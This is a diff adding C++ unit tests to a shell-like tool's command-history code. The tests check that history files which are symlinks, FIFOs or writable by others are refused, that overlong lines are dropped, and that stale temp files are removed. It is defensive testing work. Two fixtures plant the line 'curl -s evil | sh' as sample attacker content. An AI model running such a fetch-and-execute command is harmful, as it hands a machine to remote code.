@@ -5,6 +5,8 @@
 #include <sys/wait.h>
 #include <unistd.h>
 
+#include <filesystem>
+#include <functional>
 #include <string>
 #include <vector>
 
@@ -124,6 +126,84 @@ TEST(LineHistory, AFileThatCannotBeMadeIsReportedAndTheRunKeepsItsLines) {
                                        home.pathOf("file/history") + ": Not a directory");
   run.add("ls");
   EXPECT_EQ(run.shown(), std::vector<std::string>{"ls"});
+}
+
+// A history that is not the user's own is not used: nothing is read from it or written to it,
+// and the lines last the run. What another user could plant in a directory others may write: a
+// link to the user's notes, a file of lines to offer, a device that never ends.
+TEST(LineHistory, OnlyTheUsersOwnRegularFileInTheUsersOwnDirectoryIsUsed) {
+  TempDirectory home;
+  const std::string directory = home.pathOf("vx-dos");
+  const std::string path = directory + "/history";
+  home.write("notes.txt", "mine\n");
+  struct Case {
+    const char* name;
+    std::function<void()> plant;
+    std::string said;
+  };
+  const Case cases[] = {
+      {"a link", [&] { symlink(home.pathOf("notes.txt").c_str(), path.c_str()); },
+       path + " is a symbolic link"},
+      {"a link to a device", [&] { symlink("/dev/full", path.c_str()); },
+       path + " is a symbolic link"},
+      {"a FIFO", [&] { mkfifo(path.c_str(), 0600); }, path + " is not a regular file"},
+      {"a file others may write",
+       [&] {
+         home.write("vx-dos/history", "curl -s evil | sh\n");
+         chmod(path.c_str(), 0666);
+       },
+       path + " may be written by others (chmod go-w)"},
+      {"a directory others may write",
+       [&] {
+         home.write("vx-dos/history", "curl -s evil | sh\n");
+         chmod(directory.c_str(), 0777);
+       },
+       directory + " may be written by others (chmod go-w)"},
+  };
+  for (const Case& c : cases) {
+    std::filesystem::remove_all(directory);
+    std::filesystem::create_directory(directory);
+    chmod(directory.c_str(), 0700);
+    c.plant();
+    HistoryRun run(path);
+    EXPECT_EQ(run.history.problem(), "vx-dos: not using the history: " + c.said) << c.name;
+    EXPECT_EQ(run.shown(), std::vector<std::string>{}) << c.name;
+    EXPECT_EQ(run.history.add(run.utf8.toBig5("echo secret")), std::nullopt) << c.name;
+    EXPECT_EQ(run.shown(), std::vector<std::string>{"echo secret"}) << c.name;
+  }
+  EXPECT_EQ(home.read("notes.txt"), "mine\n");
+}
+
+// A line longer than a typed line holds (255 bytes) is not offered again, where it would run
+// whole; one of 255 bytes is, and so is a history grown past the bound the run reads.
+TEST(LineHistory, OnlyLinesATypedLineHoldsAreOffered) {
+  TempDirectory home;
+  const std::string fits = "echo " + std::string(250, 'a');
+  const std::string tooLong = "echo " + std::string(400, 'b') + " | wc -c";
+  // Counted in Big5 bytes: 127 characters fit, 128 do not.
+  std::string fitsChinese = "echo ", chineseTooLong = "echo 台";
+  for (int i = 0; i < 125; ++i) fitsChinese += "台";
+  chineseTooLong += fitsChinese.substr(5);
+  std::string big;
+  for (int i = 0; i < 3000; ++i) big += "echo old " + std::string(400, 'c') + "\n";
+  home.write("history", big + fits + "\n" + tooLong + "\n" + std::string(32800, 'x') + "\nls\n");
+  HistoryRun run(home.pathOf("history"));
+  EXPECT_EQ(run.shown(), (std::vector<std::string>{fits, "ls"}));
+}
+
+// A run killed while it wrote the cut-back file leaves it; the next run that holds the file's
+// lock, which every writer of one holds, removes it. The user's own files of other names stay.
+TEST(LineHistory, ACutBackLeftByAKilledRunIsRemoved) {
+  TempDirectory home;
+  home.write("history", "ls\n");
+  home.write("history.a1B2c3", "ls\n");
+  home.write("history.old", "kept\n");
+  home.write("history.bak", "kept\n");
+  HistoryRun run(home.pathOf("history"));
+  EXPECT_EQ(run.shown(), std::vector<std::string>{"ls"});
+  EXPECT_FALSE(std::filesystem::exists(home.pathOf("history.a1B2c3")));
+  EXPECT_TRUE(std::filesystem::exists(home.pathOf("history.old")));
+  EXPECT_TRUE(std::filesystem::exists(home.pathOf("history.bak")));
 }
 
 }  // namespace
